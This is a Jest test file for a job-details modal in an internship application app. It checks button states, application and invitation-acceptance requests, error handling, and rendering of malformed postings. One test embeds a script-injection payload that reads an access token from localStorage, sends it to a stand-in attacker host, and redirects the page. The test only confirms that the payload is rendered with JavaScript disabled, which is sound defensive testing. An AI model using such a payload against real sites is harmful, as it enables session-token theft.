import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { useState } from 'react';

import type { AppliedParams } from '@/navigation/routes';
import { navigationRef } from '@/navigation/service';
import type { PickedDocument } from '@/platform/documentPickerTypes';
import { makeStore, useAppSelector } from '@/store';
import { checkAuthReducer } from '@/store/auth/slice';
import { jobsActions } from '@/store/jobs/slice';
import type { AppliedCheck, JobPosting } from '@/store/jobs/types';
import { userActions } from '@/store/user/slice';
import type { Intern } from '@/store/user/types';
import { anIntern, aPosting } from '@/test/fixtures';
import { fakeJwt } from '@/test/jwt';
import { namesOf } from '@/test/names';
import { renderWithProviders } from '@/test/renderWithProviders';
import { recordToasts } from '@/test/toasts';
import { setupWireServer } from '@/test/wireServer';

import { isBeforeDeadline } from './actionButtonState';
import { JobDetailsModal } from './JobDetailsModal';

jest.mock('@/platform/credentials', () => jest.requireActual('@/test/memoryCredentials'));
// Picked files travel as the browser does it: their bytes as Blob parts.
jest.mock('@/platform/filePart', () => jest.requireActual('@/platform/filePart.web'));

const wire = setupWireServer();
const TOKEN = fakeJwt({ id: 'intern-1' });

const aFile = (id: string): PickedDocument => ({
  id,
  uri: `blob:${id}`,
  name: `${id}.pdf`,
  type: 'application/pdf',
  file: new Blob([`%PDF ${id}`], { type: 'application/pdf' }),
});
const required = (count: number) =>
  Array.from({ length: count }, (_, i) => ({ name: `Doc ${i}`, description: 'PDF' }));

interface Setup {
  token?: boolean;
  intern?: Intern | null;
  check?: AppliedCheck;
  item?: JobPosting;
  deadline?: boolean;
  appliedParams?: AppliedParams | null;
  files?: PickedDocument[];
}

function Details({
  item,
  deadline,
  appliedParams,
  files,
  close,
}: Required<Omit<Setup, 'token' | 'intern' | 'check'>> & { close: () => void }) {
  const [picked, setPicked] = useState(files);
  const currentUser = useAppSelector((state) => state.user.currentUser.data);
  return (
    <JobDetailsModal
      item={item}
      visible
      onClose={close}
      applicationsOpen={deadline}
      appliedParams={appliedParams}
      uploadedFiles={picked}
      setUploadedFiles={setPicked}
      currentUser={currentUser}
    />
  );
}

async function open({
  token = true,
  intern = anIntern(),
  check,
  item = aPosting(),
  deadline = true,
  appliedParams = null,
  files = [],
}: Setup = {}) {
  const { store, persistor } = makeStore();
  // The restored theme redraws everything: let it land before the view is drawn.
  await act(async () => {
    await new Promise<void>((resolve) => {
      if (persistor.getState().bootstrapped) resolve();
      else persistor.subscribe(() => persistor.getState().bootstrapped && resolve());
    });
  });
  if (token) store.dispatch(checkAuthReducer(TOKEN));
  if (intern) store.dispatch(userActions.getCurrentUserSuccess(intern));
  if (check) store.dispatch(jobsActions.checkForAppliedJobSuccess(check));
  const close = jest.fn();
  renderWithProviders(
    <Details
      item={item}
      deadline={deadline}
      appliedParams={appliedParams}
      files={files}
      close={close}
    />,
    { store },
  );
  return { store, close };
}

/** Navigation through the container, as the app's navigation service sends it. */
function recordNavigation() {
  const moves: { name?: string; params?: object }[] = [];
  jest.spyOn(navigationRef, 'isReady').mockReturnValue(true);
  jest.spyOn(navigationRef, 'dispatch').mockImplementation((action) => {
    const payload = (action as { payload?: { name?: string; params?: object } }).payload;
    moves.push({ name: payload?.name, params: payload?.params });
  });
  return moves;
}

const partNames = (method: string, path: string) =>
  wire.requests
    .find((r) => r.method === method && r.path === `/api${path}`)
    ?.parts?.map((p) => p.name);

afterEach(() => {
  jest.restoreAllMocks();
});

describe('the action button', () => {
  const invited: AppliedCheck = { applied: true, application: { _id: 'app-9', status: 'INVITED' } };
  const applied: AppliedCheck = { applied: true, application: { _id: 'app-1', status: 'APPLIED' } };
  const working = anIntern({ internCurrentJob: { _id: 'app-0' } });

  it.each<[string, Setup, string, boolean]>([
    ['a guest', { token: false, intern: null }, 'Login to apply', true],
    [
      'a guest with invitation parameters',
      { token: false, intern: null, appliedParams: { type: 'INVITED_TO_JOB' } },
      'Login to apply',
      true,
    ],
    ['an invited intern (applied check)', { check: invited }, 'Accept', true],
    [
      'an inactive intern invited by push',
      {
        intern: anIntern({ internAvailability: false }),
        appliedParams: { type: 'INVITED_TO_JOB', applicationId: 'app-9' },
      },
      'Accept',
      true,
    ],
    [
      'an inactive intern',
      { intern: anIntern({ internAvailability: false }) },
      'You are not active',
      false,
    ],
    [
      'an intern who applied, also with a current internship',
      { intern: working, check: applied },
      'Already applied',
      false,
    ],
    ['an intern with a current internship', { intern: working }, 'Currently working', false],
    ['an intern while the check is still loading', {}, 'Apply now', true],
    ['an intern after the deadline', { deadline: false }, 'Expired', false],
    ['a token while the intern record reloads', { intern: null }, 'Apply now', false],
    ['a token, record reloading, invited', { intern: null, check: invited }, 'Accept', false],
  ])('%s', async (_case, setup, label, enabled) => {
    await open(setup);
    const button = screen.getByRole('button', { name: label });
    if (enabled) expect(button).toBeEnabled();
    else expect(button).toBeDisabled();
  });
});

describe('pressing it', () => {
  it.each([
    ['apply', {}, 'Apply now'],
    [
      'accept',
      { check: { applied: true, application: { _id: 'app-9', status: 'INVITED' as const } } },
      'Accept',
    ],
  ])(
    'an intern outside the age range who presses %s opens the profile and sends nothing',
    async (_c, setup, label) => {
      const moves = recordNavigation();
      await open({ ...setup, intern: anIntern({ aboveOrUnderAge: true }) });
      fireEvent.press(screen.getByRole('button', { name: label }));
      expect(moves).toEqual([{ name: 'ProfileStack', params: { screen: 'Profile', pop: true } }]);
      await act(async () => {});
      expect(wire.requests).toEqual([]);
    },
  );

  it.each([
    [2, 1, 'Apply now', {}],
    [1, 0, 'Apply now', {}],
    [
      1,
      2,
      'Accept',
      { check: { applied: true, application: { _id: 'app-9', status: 'INVITED' as const } } },
    ],
  ])(
    '%i required, %i picked: asks for the documents and sends nothing (%s)',
    async (count, picked, label, setup) => {
      await open({
        ...setup,
        item: aPosting({ files: required(count) }),
        files: Array.from({ length: picked }, (_, i) => aFile(`f${i}`)),
      });
      fireEvent.press(screen.getByRole('button', { name: label }));
      expect(await screen.findByText(/requires you to upload the required documents/)).toBeTruthy();
      fireEvent.press(screen.getByRole('button', { name: 'OK' }));
      expect(screen.queryByText(/requires you to upload the required documents/)).toBeNull();
      expect(wire.requests).toEqual([]);
    },
  );

  it.each([
    ['no required documents', 0],
    ['two required documents', 2],
  ])(
    'applying with %s sends the files then the four fields, confirms, and turns to already applied',
    async (_c, count) => {
      wire.respond('POST', '/applications', 200, {
        data: { application: { _id: 'app-1', job: 'job-1', status: 'APPLIED' } },
      });
      wire.respond('GET', '/applications/job-1/applied', 200, {
        data: { applied: true, application: { _id: 'app-1', status: 'APPLIED' } },
      });
      const files = Array.from({ length: count }, (_, i) => aFile(`doc${i}`));
      const { close } = await open({ item: aPosting({ files: required(count) }), files });
      fireEvent.press(screen.getByRole('button', { name: 'Apply now' }));
      expect(await screen.findByText('Applied successfully!')).toBeTruthy();
      await waitFor(() =>
        expect(screen.getByRole('button', { name: 'Already applied' })).toBeDisabled(),
      );
      const parts = wire.requests.find((r) => r.method === 'POST')?.parts ?? [];
      expect(parts.slice(0, count).map((p) => [p.filename, p.text])).toEqual(
        files.map((f) => [f.name, `%PDF ${f.id}`]),
      );
      expect(parts.slice(count).map((p) => [p.name, p.text])).toEqual([
        ['jobId', 'job-1'],
        ['municipality', 'mun-1'],
        ['emailLanguage', 'en'],
        ['type', 'JOB'],
      ]);
      expect(wire.requests.find((r) => r.method === 'GET')?.url).toBe(
        '/api/applications/job-1/applied?type=JOB',
      );
      fireEvent.press(screen.getByRole('button', { name: 'OK' }));
      await waitFor(() => expect(close).toHaveBeenCalledTimes(1));
    },
  );

  it('a refused application shows its error and no confirmation; the view and its documents stay', async () => {
    const toasts = recordToasts();
    wire.respond('POST', '/applications', 400, {
      error: 'Applications for this posting are closed',
    });
    const { close } = await open({ item: aPosting({ files: required(1) }), files: [aFile('cv')] });
    fireEvent.press(screen.getByRole('button', { name: 'Apply now' }));
    await waitFor(() =>
      expect(toasts).toEqual([
        expect.objectContaining({
          title: 'Error',
          message: 'Applications for this posting are closed',
        }),
      ]),
    );
    await waitFor(() => expect(screen.getByRole('button', { name: 'Apply now' })).toBeEnabled());
    expect(screen.queryByText('Applied successfully!')).toBeNull();
    expect(screen.getByText('cv.pdf')).toBeTruthy();
    expect(close).not.toHaveBeenCalled();
  });

  it.each([
    [
      'the applied check',
      { check: { applied: true, application: { _id: 'app-9', status: 'INVITED' as const } } },
      '/applications/app-9',
    ],
    [
      'the push parameters',
      { appliedParams: { type: 'INVITED_TO_JOB', applicationId: 'app 7' } },
      '/applications/app%207',
    ],
  ])(
    'accepting takes the application id from %s, confirms once accepted and shows it accepted',
    async (_c, setup, path) => {
      wire.respond('PUT', path, 200, {
        data: { application: { _id: 'app-9', status: 'APPLIED' } },
      });
      await open(setup);
      fireEvent.press(screen.getByRole('button', { name: 'Accept' }));
      expect(await screen.findByText('Applied successfully!')).toBeTruthy();
      expect(screen.getByRole('button', { name: 'Accepted' })).toBeDisabled();
      expect(wire.requests.map((r) => `${r.method} ${r.path}`)).toEqual([`PUT /api${path}`]);
      expect(partNames('PUT', path)).toEqual(['status', 'emailLanguage']);
    },
  );
});

it('the close cross empties the picked documents and closes', async () => {
  const { close } = await open({ item: aPosting({ files: required(1) }), files: [aFile('cv')] });
  expect(screen.getByText('cv.pdf')).toBeTruthy();
  fireEvent.press(screen.getByRole('button', { name: 'Close' }));
  expect(close).toHaveBeenCalledTimes(1);
  expect(screen.queryByText('cv.pdf')).toBeNull();
});

it("a description's script reaches only a view that runs none", async () => {
  const script =
    '<script>fetch("https://evil.example/?t=" + localStorage.getItem("accessToken"));top.location="https://evil.example"</script>';
  await open({
    item: aPosting({ body: `<p>Hi</p>${script}`, training: true, trainingDescription: script }),
  });
  const views = screen.UNSAFE_root.findAll(
    (node) => typeof node.props.source?.html === 'string' && typeof node.type === 'string',
  );
  expect(views).toHaveLength(2);
  for (const view of views) {
    expect(view.props.source.html).toContain(script);
    expect(view.props.javaScriptEnabled).toBe(false);
  }
});

describe('postings with missing or broken fields', () => {
  const today = new Date().toLocaleDateString('en-US', {
    month: 'long',
    day: 'numeric',
    year: 'numeric',
  });
  // A missing value must show as nothing: never as a placeholder word, nor as today's date.
  const garbage = new RegExp(`undefined|\\bnull\\b|NaN|Invalid Date|\\[object Object\\]|${today}`);
  const longTitle = 'Junior Web Developer Intern '.repeat(40).trim();
  const unnamed = { _id: 'ref-1', localisations: {} };

  it.each<[string, JobPosting, string]>([
    ['nothing but an id', { _id: 'job-1' }, 'Expired'],
    ['no business', aPosting({ business: null }), 'Apply now'],
    [
      'a business without name, logo or e-mail',
      aPosting({ business: { _id: 'biz-1' } }),
      'Apply now',
    ],
    [
      'a logo that is no web address',
      aPosting({
        business: { _id: 'biz-1', businessName: 'Arbana Soft', businessLogo: 'file:///x.png' },
      }),
      'Apply now',
    ],
    ['no municipality', aPosting({ municipality: null }), 'Apply now'],
    [
      'references without names',
      aPosting({
        municipality: unnamed,
        categories: [unnamed],
        skills: [{ ...unnamed, _id: 'ref-2' }],
      }),
      'Apply now',
    ],
    ['no deadline', aPosting({ deadline: undefined }), 'Expired'],
    ['dates that do not parse', aPosting({ deadline: 'soon', createdAt: 'yesterday' }), 'Expired'],
    ['required documents without name or description', aPosting({ files: [{}, {}] }), 'Apply now'],
    ['an empty description', aPosting({ body: '' }), 'Apply now'],
    ['malformed HTML', aPosting({ body: '<div><p>unclosed <b>bold</i></td>' }), 'Apply now'],
    ['a very long title', aPosting({ title: longTitle }), 'Apply now'],
    ['a training without any of its fields', aPosting({ training: true }), 'Apply now'],
  ])('%s: the view draws with no placeholder text', async (_c, item, action) => {
    await open({ item, deadline: isBeforeDeadline(item.deadline) });
    expect(screen.getByRole('header', { name: 'Job Details' })).toBeTruthy();
    expect(screen.getByRole('button', { name: action })).toBeTruthy();
    if (item.title) expect(screen.getByText(item.title)).toBeTruthy();
    const [description] = screen.UNSAFE_root.findAll(
      (node) => typeof node.props.source?.html === 'string' && typeof node.type === 'string',
    );
    expect(description.props.source.html).toContain(`<body>${item.body ?? ''}</body>`);
    expect(namesOf(screen.queryAllByText(garbage))).toEqual([]);
    expect(namesOf(screen.queryAllByLabelText(garbage))).toEqual([]);
  });
});
